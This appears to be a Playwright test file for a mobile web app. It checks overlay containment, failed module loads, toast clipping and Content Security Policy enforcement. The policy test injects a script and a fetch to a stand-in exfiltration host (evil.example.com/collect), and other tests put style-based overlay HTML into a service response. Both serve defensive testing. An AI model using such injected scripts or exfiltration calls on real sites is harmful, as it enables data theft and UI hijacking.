import { readdirSync } from 'node:fs';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import { openRoute, shot, topScreen } from './support/app';
import { expect, seedStore, test } from './support/fixtures';
import { APP_DIST, SERVICE_URL } from './support/urls';

const ITEM = '/base/v1/get_sys_dict_item_code';

test.beforeEach(async ({ page }) => {
  await seedStore(page, { privacy: true });
});

/** Whether the element on top at the centre of the back arrow belongs to the title bar. */
async function arrowIsOnTop(page: Page): Promise<boolean> {
  const box = await page.getByRole('button', { name: '返回' }).boundingBox();
  if (!box) throw new Error('no back arrow on screen');
  return page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.app-bar') !== null, {
    x: box.x + box.width / 2,
    y: box.y + box.height / 2,
  });
}

test.describe('a service text stays inside its panel', () => {
  const cover = 'z-index: 2147483647; height: 300px; width: 375px; background: #c00; color: #fff';
  for (const [name, style] of [
    ['an absolutely positioned block at the top left', `position: absolute; top: 0; left: 0; ${cover}`],
    ['a block positioned up over the title bar', `position: absolute; top: -100px; left: -40px; ${cover}`],
    ['a relatively shifted block', `position: relative; top: -100px; ${cover}`],
    ['a block moved by a transform', `transform: translate(-40px, -100px); ${cover}`],
  ] as const) {
    test(`${name} does not cover the back arrow`, async ({ page, service }) => {
      await page.goto('/');
      await page.waitForLoadState('networkidle');
      await service.fault({
        method: 'POST',
        path: ITEM,
        body: JSON.stringify({
          dictItemCode: 'user_agreement',
          dictItemName: '用户协议',
          dictItemValue: `<div style="${style}">盖住</div><p>第一条 总则</p>`,
        }),
      });
      await openRoute(page, 'agreement');
      await expect(page.getByText('第一条 总则')).toBeVisible();
      // The block is shown as the text gives it: the panel contains it, nothing drops it.
      await expect(page.locator('.html-view div', { hasText: '盖住' })).toHaveAttribute('style', style);

      expect(await arrowIsOnTop(page)).toBe(true);
      await shot(page, 'agreement');
      await page.getByRole('button', { name: '返回' }).tap();
      await expect(page.getByText('第一条 总则')).toHaveCount(0);
    });
  }
});

/** The built file of a lazily loaded screen's module. */
function chunkOf(screen: string): string {
  const file = readdirSync(join(APP_DIST, 'assets')).find((name) =>
    new RegExp(`^${screen}-[\\w-]+\\.js$`).test(name),
  );
  if (!file) throw new Error(`the build has no chunk for ${screen}`);
  return file;
}

test.describe('a screen whose module does not load', () => {
  test('shows the background with a back arrow that leaves it', async ({ page }) => {
    const chunk = chunkOf('AddressPage');
    await page.goto('/');
    await expect(page.getByRole('button', { name: '首页' })).toBeVisible();
    await page.route(`**/assets/${chunk}`, (route) => route.abort('connectionfailed'));

    await openRoute(page, 'address');
    const failed = topScreen(page);
    await expect(failed.locator('.new-background')).toBeVisible();
    await expect(failed.locator('.new-background')).toHaveCSS('background-image', /background-.*\.webp/);
    await expect(page.getByRole('button', { name: '返回' })).toBeVisible();
    await expect(page.getByRole('heading', { name: '请选择省份' })).toHaveCount(0);
    await shot(page, 'failed-screen');

    await page.getByRole('button', { name: '返回' }).tap();
    await expect(page.getByRole('button', { name: '返回' })).toHaveCount(0);
    await expect(page.getByRole('button', { name: '首页' })).toBeVisible();
  });

  test('opens normally once the module can load again', async ({ page }) => {
    const chunk = chunkOf('AddressPage');
    await page.goto('/');
    await expect(page.getByRole('button', { name: '首页' })).toBeVisible();
    const blocked = `**/assets/${chunk}`;
    await page.route(blocked, (route) => route.abort('connectionfailed'));
    await openRoute(page, 'address');
    await expect(topScreen(page).locator('.new-background')).toBeVisible();
    await page.getByRole('button', { name: '返回' }).tap();
    await expect(page.getByRole('button', { name: '返回' })).toHaveCount(0);

    await page.unroute(blocked);
    await openRoute(page, 'address');
    await expect(page.getByRole('heading', { name: '请选择省份' })).toBeVisible();
    await expect(page.getByRole('button', { name: '浙江省' })).toBeVisible();
  });
});

test('a long service message shows as a toast of at most four lines', async ({ page, service }) => {
  const message = `操作失败：${'服务暂时不可用，请稍后再试。'.repeat(30)}`;
  await page.goto('/');
  await page.waitForLoadState('networkidle');
  await service.fault({
    method: 'POST',
    path: ITEM,
    status: 500,
    body: JSON.stringify({ code: 1, message }),
  });
  await openRoute(page, 'agreement');

  const toast = page.locator('.ov-toast-text');
  await expect(toast).toHaveText(message);
  // Lines of the text that show inside the box's clipping area (its padding box), and all lines laid
  // out. A line is measured by its line box, one line height each from the top of the content, not by
  // its glyph boxes: with a font whose glyphs reach past the line height, the next line's glyph boxes
  // poke a pixel into the clip though nothing of that line shows.
  const lines = await toast.evaluate((element) => {
    const range = document.createRange();
    range.selectNodeContents(element);
    const box = element.getBoundingClientRect();
    const style = getComputedStyle(element);
    const lineHeight = Number.parseFloat(style.lineHeight);
    const top = box.top + Number.parseFloat(style.borderTopWidth);
    const bottom = box.bottom - Number.parseFloat(style.borderBottomWidth);
    const first = top + Number.parseFloat(style.paddingTop);
    const lineOf = (rect: DOMRect) => Math.floor(((rect.top + rect.bottom) / 2 - first) / lineHeight);
    const laidOut = [...new Set([...range.getClientRects()].map(lineOf))];
    // A line shows when its line box reaches more than a pixel into the clip.
    const shown = laidOut.filter((line) => line >= 0 && first + line * lineHeight < bottom - 1);
    return { shown: shown.length, all: laidOut.length };
  });
  expect(lines.all).toBeGreaterThan(4);
  expect(lines.shown).toBe(4);
  await shot(page, 'long-toast');
});

test('the page refuses scripts and requests the app does not make', async ({ page, policyViolations }) => {
  await page.goto('/');
  await expect(page.getByRole('button', { name: '首页' })).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain(`connect-src 'self' ${SERVICE_URL}`);
  expect(policy).toContain("script-src 'self'");

  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.head.append(script);
    void fetch('https://evil.example.com/collect').catch(() => undefined);
  });
  await expect
    .poll(() => policyViolations.map((violation) => violation.directive).sort())
    .toEqual(['connect-src', 'script-src-elem']);
  expect(
    await page.evaluate(() => (window as unknown as { __injected?: boolean }).__injected),
  ).toBeUndefined();
  // Both refusals were this test's own doing.
  policyViolations.length = 0;
});
